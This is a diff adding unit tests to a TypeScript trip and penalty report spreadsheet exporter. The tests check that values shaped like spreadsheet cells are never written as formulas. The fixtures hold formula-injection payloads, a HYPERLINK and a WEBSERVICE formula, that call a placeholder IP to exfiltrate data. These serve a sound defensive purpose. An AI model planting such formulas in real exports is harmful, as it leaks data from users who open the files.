@@ -198,3 +198,66 @@ describe('the penalty report workbook', () => {
     expect(trips[1][14]).toBe('150.50');
   });
 });
+
+describe('members shaped like spreadsheet cells', () => {
+  // The library reads an object `{t, v, f}` as a cell of its own; written, it would be a live formula.
+  const link = { t: 's', v: 'click', f: 'HYPERLINK("http://198.51.100.7/x","click")' };
+  const fetcher = { t: 'n', v: 1, f: 'WEBSERVICE("http://198.51.100.7/leak")' };
+  const shaped = { ...full, _id: 'trip-cells' } as Record<string, unknown>;
+  for (const key of ['refTripId', 'tripType', 'tripStatus', 'tripDate', 'tripTime', 'landmark', 'registrationNumber']) shaped[key] = link;
+  shaped.route = { source: { locationName: fetcher }, destination: { locationName: [link] } };
+  shaped.vehicleType = { name: link };
+  shaped.companyDetails = { name: fetcher };
+  shaped.vendorDetails = { name: { t: 'b', v: true } };
+  shaped.guardRequired = link;
+  shaped.guardAmount = link;
+  shaped.pricingRule = { fixedRate: { $numberDecimal: link }, guardRate: fetcher };
+
+  it.each([
+    ['trip report', undefined],
+    ['penalty report', PENALTY_TRIP_COLUMNS],
+  ])('the %s writes only text and number cells, no formula', async (_report, columns) => {
+    const base64 = await buildTripReportWorkbook(
+      { totalCount: fetcher, totalEarnings: link } as never,
+      [shaped as TripRecord, full],
+      { vendor: link, company: fetcher, location: [link], month: { t: 's', v: 'Jan 2027' } } as never,
+      columns,
+    );
+    const { book, cells } = await readBack(base64);
+    for (const name of book.SheetNames) {
+      const sheet = book.Sheets[name];
+      for (const [address, cell] of Object.entries(sheet)) {
+        if (address.startsWith('!')) continue;
+        expect({ address, formula: (cell as XLSX.CellObject).f }).toEqual({ address, formula: undefined });
+        expect({ address, type: ['s', 'n'].includes((cell as XLSX.CellObject).t) }).toEqual({ address, type: true });
+      }
+    }
+    expect(cells('Summary').slice(2)).toEqual([
+      ['Month', '-'],
+      ['Vendor', '-'],
+      ['Company', '-'],
+      ['Location', '-'],
+      [null, null],
+      ['Total Trips', 0],
+      ['Expected Earnings (₹)', 0],
+    ]);
+    const trips = cells('Trips');
+    expect(trips[1]).toEqual([1, '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', 'No', '-', '-', '-']);
+    // The good trip beside it is written as before.
+    expect(trips[2].slice(0, 3)).toEqual([2, 'QT100009', 'PICKUP']);
+  });
+
+  it.each([
+    [{ totalCount: '3', totalEarnings: '1250.50' }, 3, 1250.5],
+    [{ totalCount: ' ', totalEarnings: 'lots' }, 0, 0],
+    [{ totalCount: Infinity, totalEarnings: [5] }, 0, 0],
+  ])('summary figures %p are written as the numbers %p and %p', async (summary, count, earnings) => {
+    const { book } = await readBack(await buildTripReportWorkbook(summary as never, [full], undefined));
+    expect(book.Sheets.Summary.B8).toMatchObject({ t: 'n', v: count });
+    expect(book.Sheets.Summary.B9).toMatchObject({ t: 'n', v: earnings });
+  });
+
+  it('a file name is not made from a month that is no text', () => {
+    expect(workbookFileName({ month: link } as never)).toBe('Trips_Report_Data.xlsx');
+  });
+});
